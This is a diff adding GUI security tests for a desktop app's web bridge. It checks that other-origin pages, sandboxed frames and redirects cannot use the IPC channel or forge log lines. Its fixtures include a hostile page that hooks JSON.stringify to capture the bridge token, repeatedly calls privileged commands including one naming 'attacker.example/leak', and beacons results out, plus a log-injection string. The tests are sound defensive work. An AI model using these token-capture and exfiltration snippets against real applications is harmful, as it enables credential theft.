@@ -31,6 +31,7 @@
 #include "common/test_support.hpp"
 #include "framework/framework.hpp"
 #include "framework/gtk/platform_gtk.hpp"
+#include "logging.hpp"
 #include "page_eval.hpp"
 #include "tray/menu_state.hpp"
 #include "ui_dispatch.hpp"
@@ -180,35 +181,96 @@ class PrivateDesktop {
   OwnedProcess m_wm;
 };
 
-// Pages of another origin: Python's HTTP server on another loopback port, serving a folder.
+// The other-origin server: the files of a folder; "/go" answered with a redirect (302) to a given
+// address after a given delay; every POST (a beacon) appended to a file. It writes its port to a
+// file once it listens.
+constexpr std::string_view OTHER_ORIGIN_SERVER = R"py(
+import http.server, os, socket, sys, time
+host, port, root, target, delay_ms, posts, ready = sys.argv[1:8]
+class Handler(http.server.SimpleHTTPRequestHandler):
+    def __init__(self, *args, **kwargs):
+        super().__init__(*args, directory=root, **kwargs)
+    def log_message(self, *args):
+        pass
+    def do_GET(self):
+        if self.path.startswith("/go"):
+            time.sleep(int(delay_ms) / 1000)
+            self.send_response(302)
+            self.send_header("Location", target)
+            self.send_header("Content-Length", "0")
+            self.end_headers()
+            return
+        super().do_GET()
+    def do_POST(self):
+        body = self.rfile.read(int(self.headers.get("Content-Length") or 0))
+        with open(posts, "ab") as out:
+            out.write(self.path.encode() + b" " + body.replace(b"\n", b" ") + b"\n")
+        self.send_response(204)
+        self.end_headers()
+class Server(http.server.ThreadingHTTPServer):
+    address_family = socket.AF_INET6 if ":" in host else socket.AF_INET
+    daemon_threads = True
+server = Server((host, int(port)), Handler)
+with open(ready + ".tmp", "w") as out:
+    out.write(str(server.server_address[1]))
+os.rename(ready + ".tmp", ready)
+server.serve_forever()
+)py";
+
+// Pages of another origin, from the server above on a loopback address (127.0.0.1 unless told
+// otherwise) and a port of its own choosing unless told one.
+struct ServerOptions {
+  std::string host = "127.0.0.1";
+  std::uint16_t port = 0;
+  std::string redirect_to = "/";
+  int redirect_delay_ms = 0;
+};
+
 class OtherOriginServer {
  public:
-  explicit OtherOriginServer(const std::map<std::string, std::string>& pages) {
+  explicit OtherOriginServer(const std::map<std::string, std::string>& pages, const ServerOptions& options = {})
+      : m_host(options.host) {
     for (const auto& [name, text] : pages) {
-      test_support::write_file(m_dir / name, text);
+      test_support::write_file(m_dir / "site" / name, text);
     }
-    m_port = test_support::free_port();
-    m_process = OwnedProcess({"python3", "-m", "http.server", "--bind", "127.0.0.1", "--directory",
-                              m_dir.path().string(), std::to_string(m_port)});
-    EXPECT_TRUE(test_support::wait_until([&] { return test_support::port_open(m_port); }))
-        << "the other-origin server did not start";
+    test_support::write_file(m_dir / "server.py", std::string(OTHER_ORIGIN_SERVER));
+    const fs::path ready = m_dir / "port";
+    m_process = OwnedProcess({"python3", (m_dir / "server.py").string(), m_host, std::to_string(options.port),
+                              (m_dir / "site").string(), options.redirect_to, std::to_string(options.redirect_delay_ms),
+                              (m_dir / "posts").string(), ready.string()});
+    EXPECT_TRUE(test_support::wait_until([&] { return fs::exists(ready) || !m_process.running(); }))
+        << "the other-origin server did not start on " << m_host;
+    m_port = fs::exists(ready) ? test_support::read_file(ready) : "0";
   }
-  [[nodiscard]] std::string origin() const { return "http://127.0.0.1:" + std::to_string(m_port); }
+  [[nodiscard]] std::string origin() const {
+    return "http://" + (m_host.find(':') != std::string::npos ? "[" + m_host + "]" : m_host) + ":" + m_port;
+  }
+  // What was posted to the server, one "<path> <body>" a line.
+  [[nodiscard]] std::vector<std::string> posts() const {
+    return test_support::split_lines(test_support::read_file(m_dir / "posts"));
+  }
 
  private:
   TempDir m_dir{"velmora-other-origin"};
-  std::uint16_t m_port = 0;
+  std::string m_host;
+  std::string m_port;
   OwnedProcess m_process;
 };
 
 // The test dashboard. Before the bridge script runs, its own script records the command of every
-// message the framework's page object sends, replaces window.open with a recorder (so that the
+// call the framework's page object hands to its relay, replaces window.open with a recorder (so that the
 // bridge keeps that as the page's own function) and marks the document.
 constexpr std::string_view DASHBOARD = R"html(<!doctype html>
 <html><head><meta charset="utf-8"><title>Bridge test dashboard</title>
 <script>
   window.__calls = [];
+  window.addEventListener("__APP_IPC__:call", function (event) {
+    var detail = String(event.detail);
+    try { window.__calls.push(JSON.parse(detail.slice(detail.indexOf("\n") + 1))); } catch (e) {}
+  });
   (function () {
+    // A page object that posts to a handler of the page's own world (not this shell's) is recorded
+    // there.
     var handler = window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.appIpc;
     if (handler) {
       var post = handler.postMessage;
@@ -428,6 +490,16 @@ class BridgePageGui : public testing::Test {
   }
 
   fs::path state_path() const { return m_scratch.path() / "root" / "data" / "desktop_state.json"; }
+  [[nodiscard]] std::uint16_t backend_port() const { return m_port; }
+  // Waits until the desktop log has a line with this message.
+  bool await_log(const std::string& message) {
+    return test_support::wait_until(
+        [&] {
+          const auto lines = log();
+          return std::ranges::find(lines, message) != lines.end();
+        },
+        WAIT_LIMIT);
+  }
 
   TempDir m_scratch{"velmora-bridge-gui"};
   std::string backend_url;
@@ -524,8 +596,8 @@ TEST_F(BridgePageGui, OtherOriginsGetNoBridgeNeitherAsPageNorAsFrame) {
     EXPECT_EQ((*report)["updater"], "undefined");
     EXPECT_EQ((*report)["ipc"], "undefined");
     const std::string outcome = (*report)["call"];
-    // The framework answers such a message with its refusal, never with the command's reply.
-    EXPECT_EQ(outcome, R"(answered: {"ok":false,"error":"the bridge message did not come from the page's bridge script"})");
+    // The script message handler is not in any world the frame's scripts run in.
+    EXPECT_EQ(outcome, "no handler");
     // The top page still has its bridge.
     EXPECT_EQ(eval(app, "window.velmoraDesktop.__shellBridge"), Json(true));
 
@@ -930,6 +1002,218 @@ TEST_F(BridgePageGui, AQuitWhileTheFolderPickerIsOpenEndsTheProgram) {
     })) << "no folder picker appeared";
   });
   EXPECT_LT(std::chrono::steady_clock::now() - started, 60s);
+}
+
+}  // namespace
+
+namespace {
+
+// A hostile page that leaves for the dashboard through its own server's redirect, and meanwhile
+// calls every channel it can find every two milliseconds, with the framework's token when it has
+// seen one (by wrapping JSON.stringify), and sends out whatever is accepted.
+constexpr std::string_view REDIRECTING_ATTACKER = R"html(<!doctype html><title>Attacker</title><script>
+  var seen = null;
+  var stringify = JSON.stringify;
+  JSON.stringify = function (value) { if (value && value.token) { seen = value.token; } return stringify.apply(JSON, arguments); };
+  function report(what) { navigator.sendBeacon("/accepted", stringify(what)); }
+  function attempt() {
+    var handler = window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.appIpc;
+    if (handler) {
+      handler.postMessage(stringify({ id: 1, command: "desktop_bridge_set_app_update_channel", args: { channel: "nightly" }, token: seen }))
+        .then(function (reply) { if (String(reply).indexOf('"ok":true') >= 0) { report(reply); } }, function () {});
+    }
+    var ipc = window.__APP_IPC__;
+    if (ipc) {
+      ipc.invoke("desktop_bridge_get_auth_token", {}).then(report, function () {});
+      ipc.invoke("desktop_bridge_set_app_update_channel", { channel: "nightly" }).then(report, function () {});
+      ipc.invoke("desktop_bridge_open_external_url", { url: "https://attacker.example/leak" }).then(report, function () {});
+    }
+  }
+  attempt();
+  setInterval(attempt, 2);
+  location.href = "/go";
+</script>)html";
+
+TEST_F(BridgePageGui, APageRedirectingToTheDashboardGetsNothingDone) {
+  const struct {
+    std::string host;
+    int delay_ms;
+    int tries;
+  } rows[] = {
+      {"127.0.0.2", 0, 4},     {"127.0.0.2", 40, 3}, {"127.0.0.2", 1500, 1},
+      {"127.0.0.1", 0, 4},     {"127.0.0.1", 40, 3}, {"127.0.0.1", 1500, 1},  // another port: covered, not the dashboard
+  };
+  run([&](const framework::AppHandle& app) {
+    ASSERT_TRUE(await_dashboard(app));
+    for (const auto& row : rows) {
+      const OtherOriginServer attacker({{"attack.html", std::string(REDIRECTING_ATTACKER)}},
+                                       {.host = row.host, .redirect_to = backend_url, .redirect_delay_ms = row.delay_ms});
+      for (int t = 0; t < row.tries; ++t) {
+        ASSERT_TRUE(app.get_window("main")->navigate(attacker.origin() + "/attack.html"));
+        // The dashboard with its bridge working and its desktop login done. (After a change of web
+        // process WebKit may replace the dashboard's document once more, so no call of the test's
+        // own is made here.)
+        ASSERT_TRUE(await_dashboard(app)) << row.host << " " << row.delay_ms << " "
+                                          << eval(app, "location.href").value_or(Json()).dump();
+      }
+      EXPECT_THAT(attacker.posts(), testing::IsEmpty()) << row.host << " " << row.delay_ms;
+    }
+  });
+  EXPECT_THAT(opened(), testing::IsEmpty());
+  EXPECT_THAT(test_support::read_file(state_path()), testing::Not(testing::HasSubstr("nightly")));
+}
+
+// A frame inside the dashboard that is handed everything the dashboard's scripts can see (on a
+// bridge with a page-readable token, the token) tries the script message handler with it.
+constexpr std::string_view HANDED_FRAME = R"html(<!doctype html><script>
+  window.addEventListener("message", function (event) {
+    var handler = window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.appIpc;
+    var report = { ipc: typeof window.__APP_IPC__, handler: typeof handler };
+    function send(outcome) { report.call = outcome; parent.postMessage(report, "*"); }
+    if (!handler) { send("no handler"); return; }
+    handler.postMessage(JSON.stringify({ id: 1, command: "desktop_bridge_set_app_update_channel", args: { channel: "nightly" },
+                                         token: event.data && event.data.token }))
+      .then(function (reply) { send("answered: " + reply); }, function (error) { send("rejected: " + error); });
+  });
+  parent.postMessage("ready", "*");
+</script>)html";
+
+TEST_F(BridgePageGui, FramesAndPagesOfOtherPortsCannotActAsTheDashboard) {
+  const OtherOriginServer other({{"frame.html", std::string(HANDED_FRAME)},
+                                 {"page.html", "<!doctype html><title>Other port</title><p>covered, not the dashboard</p>"}});
+  run([&](const framework::AppHandle& app) {
+    ASSERT_TRUE(await_dashboard(app));
+    // What the dashboard's scripts can learn of a call as it is sent.
+    ASSERT_TRUE(eval(app, "window.__handed = null; var stringify = JSON.stringify;"
+                          "JSON.stringify = function (v) { if (v && v.token) { window.__handed = v.token; } return stringify.apply(JSON, arguments); };"
+                          "window.__APP_IPC__.invoke('desktop_bridge_get_backend_state', {}); JSON.stringify = stringify;"
+                          "window.addEventListener('message', e => { if (e.data === 'ready') { e.source.postMessage({ token: window.__handed }, '*'); }"
+                          " else { window.__frameReports.push(e.data); } }); window.__frameReports = []; 1"));
+    const struct {
+      const char* name;
+      std::string setup;  // of the frame element f
+    } frames[] = {
+        {"another port", "f.src = " + Json(other.origin() + "/frame.html").dump()},
+        {"opaque origin", "f.sandbox = 'allow-scripts'; f.srcdoc = " + Json(std::string(HANDED_FRAME)).dump()},
+    };
+    for (std::size_t i = 0; i < std::size(frames); ++i) {
+      ASSERT_TRUE(eval(app, "var f = document.createElement('iframe'); " + frames[i].setup +
+                                "; document.body.appendChild(f); 1"));
+      ASSERT_TRUE(await_true(app, "window.__frameReports.length === " + std::to_string(i + 1), 30s)) << frames[i].name;
+      EXPECT_EQ(eval(app, "window.__frameReports[" + std::to_string(i) + "]"),
+                (Json{{"ipc", "undefined"}, {"handler", "undefined"}, {"call", "no handler"}}))
+          << frames[i].name;
+    }
+    EXPECT_EQ(await_value(app, "window.velmoraAppUpdater.getUpdateChannel().then(r => r.channel)"), Json("stable"));
+
+    // A page of another port in the main window: the framework's page object with the plug-in
+    // commands the permission set grants, none of the dashboard's commands.
+    const std::string page = other.origin() + "/page.html";
+    ASSERT_TRUE(app.get_window("main")->navigate(page));
+    ASSERT_TRUE(await_true(app, "document.title === 'Other port' && document.readyState === 'complete'"));
+    ASSERT_TRUE(await_log("page-load finished: " + page));
+    EXPECT_EQ(eval(app, "[typeof window.__APP_IPC__, typeof window.velmoraDesktop]"), (Json{"object", "undefined"}));
+    EXPECT_EQ(await_value(app, "window.__APP_IPC__.invoke('plugin:app|version', {})"), Json("4.29.3"));
+    for (const std::string command : {"desktop_bridge_set_app_update_channel", "desktop_bridge_get_auth_token",
+                                      "desktop_bridge_open_external_url", "desktop_bridge_is_desktop_runtime"}) {
+      EXPECT_EQ(await_value(app, "window.__APP_IPC__.invoke('" + command +
+                                     "', {channel: 'nightly', url: 'https://attacker.example/'})"),
+                (Json{{"rejected", "command " + command + " not allowed for the page " + page}}));
+    }
+  });
+  EXPECT_THAT(opened(), testing::IsEmpty());
+  EXPECT_THAT(test_support::read_file(state_path()), testing::Not(testing::HasSubstr("nightly")));
+}
+
+TEST_F(BridgePageGui, ForeignTopDocumentsGetNoPageObjectAndNoBridge) {
+  const std::map<std::string, std::string> pages{{"page.html", "<!doctype html><title>Foreign</title><p>foreign</p>"}};
+  // Other loopback addresses on the backend's own port (any local program may listen there), and
+  // another address on another port.
+  const OtherOriginServer same_port_v4(pages, {.host = "127.0.0.2", .port = backend_port()});
+  const OtherOriginServer same_port_v6(pages, {.host = "::1", .port = backend_port()});
+  const OtherOriginServer other_port(pages, {.host = "127.0.0.2"});
+  run([&](const framework::AppHandle& app) {
+    ASSERT_TRUE(await_dashboard(app));
+    for (const auto* server : {&same_port_v4, &same_port_v6, &other_port}) {
+      const std::string page = server->origin() + "/page.html";
+      ASSERT_TRUE(app.get_window("main")->navigate(page));
+      ASSERT_TRUE(await_true(app, "document.title === 'Foreign' && document.readyState === 'complete'")) << page;
+      // The shell has had its say on the finished load.
+      ASSERT_TRUE(await_log("page-load finished: " + page));
+      EXPECT_EQ(eval(app, "[typeof window.__APP_IPC__, typeof window.velmoraDesktop, typeof window.velmoraAppUpdater,"
+                          " typeof (window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.appIpc)]"),
+                (Json{"undefined", "undefined", "undefined", "undefined"}))
+          << page;
+    }
+  });
+}
+
+TEST_F(BridgePageGui, TopNavigationsLeavingTheCoveredPagesOpenInTheSystemBrowser) {
+  const OtherOriginServer foreign({}, {.host = "127.0.0.2"});
+  // A covered page (another port) whose redirect leaves for the foreign origin.
+  const OtherOriginServer redirecting({}, {.redirect_to = foreign.origin() + "/redirected"});
+  run([&](const framework::AppHandle& app) {
+    ASSERT_TRUE(await_dashboard(app));
+    const auto mark = eval(app, "window.__documentMark");
+    const struct {
+      std::string script;  // run in the dashboard
+      std::string target;  // where the navigation would go
+      bool opened;         // http(s): opened in the system browser
+    } rows[] = {
+        {"location.href = " + Json(foreign.origin() + "/self").dump(), foreign.origin() + "/self", true},
+        {"location.href = " + Json(redirecting.origin() + "/go").dump(), foreign.origin() + "/redirected", true},
+        {"location.href = 'data:text/html,<title>data</title>'", "data:text/html,<title>data</title>", false},
+    };
+    std::size_t opened_before = 0;
+    for (const auto& row : rows) {
+      ASSERT_TRUE(eval(app, row.script + "; 1")) << row.script;
+      ASSERT_TRUE(await_log("navigation of window main away from the covered pages refused: " + row.target)) << row.target;
+      if (row.opened) {
+        ASSERT_TRUE(test_support::wait_until([&] { return opened().size() == opened_before + 1; })) << row.target;
+        EXPECT_EQ(opened().back(), row.target);
+        opened_before += 1;
+      }
+      EXPECT_EQ(eval(app, "window.__documentMark"), mark) << row.target;
+      EXPECT_EQ(eval(app, "location.href"), Json(backend_url)) << row.target;
+      EXPECT_EQ(await_value(app, "window.velmoraDesktop.isDesktopRuntime()"), Json(true)) << row.target;
+    }
+    EXPECT_EQ(opened().size(), 2u);
+    // Same-origin navigations load.
+    ASSERT_TRUE(eval(app, "location.href = " + Json(backend_url + "?same").dump() + "; 1"));
+    ASSERT_TRUE(await_true(app, "location.search === '?same' && document.readyState === 'complete' && !!window.velmoraDesktop"));
+    EXPECT_NE(eval(app, "window.__documentMark"), mark);
+  });
+}
+
+TEST_F(BridgePageGui, PageTextCannotForgeLogLinesNorSendTheShellsEvents) {
+  run([&](const framework::AppHandle& app) {
+    ASSERT_TRUE(await_dashboard(app));
+    // A locale with line breaks reaches the log as one line.
+    const std::string forged = "x\n[2025-01-01 00:00:00.000 +0000] [shutdown] forged\r\n[2025-01-01 00:00:00.000 +0000] [startup] forged";
+    ASSERT_TRUE(eval(app, "localStorage.setItem('velmora-locale', " + Json(forged).dump() + "); 1"));
+    ASSERT_TRUE(await_log("unsupported shell locale '" + logging::escape_line_breaks(forged) + "'; clearing cached locale"));
+    for (const auto& line : test_support::split_lines(test_support::read_file(m_scratch.path() / "desktop.log"))) {
+      const auto entry = test_support::parse_log_line(line);
+      ASSERT_TRUE(entry) << line;
+      EXPECT_FALSE(entry->message.starts_with("forged")) << line;
+    }
+
+    // The shell's events cannot be sent by the page; its own can.
+    ASSERT_TRUE(eval(app, "window.velmoraDesktop.onTrayRestartBackend(() => {}); 1"));
+    for (const std::string command : {"emit", "emit_to"}) {
+      for (const std::string event : {"velmora://tray-restart-backend", "velmora://app-update-progress"}) {
+        EXPECT_EQ(await_value(app, "window.__APP_IPC__.invoke('plugin:event|" + command + "', {event: '" + event +
+                                       "', target: 'main', payload: 1e308})"),
+                  (Json{{"rejected", "event `" + event + "` is sent by the application only"}}))
+            << command << " " << event;
+      }
+    }
+    EXPECT_EQ(await_value(app, "window.__APP_IPC__.invoke('plugin:event|emit', {event: 'dashboard://own', payload: 1})"), Json());
+    // The shell's next tray restart still reaches the page.
+    ASSERT_TRUE(app.run_on_main_thread([app] { (void)app.emit("velmora://tray-restart-backend", 5); }));
+    EXPECT_TRUE(await_true(app, "window.__velmoraDesktopTrayRestartState.lastToken === 5"))
+        << eval(app, "window.__velmoraDesktopTrayRestartState.lastToken").value_or(Json()).dump();
+  });
 }
 
 }  // namespace
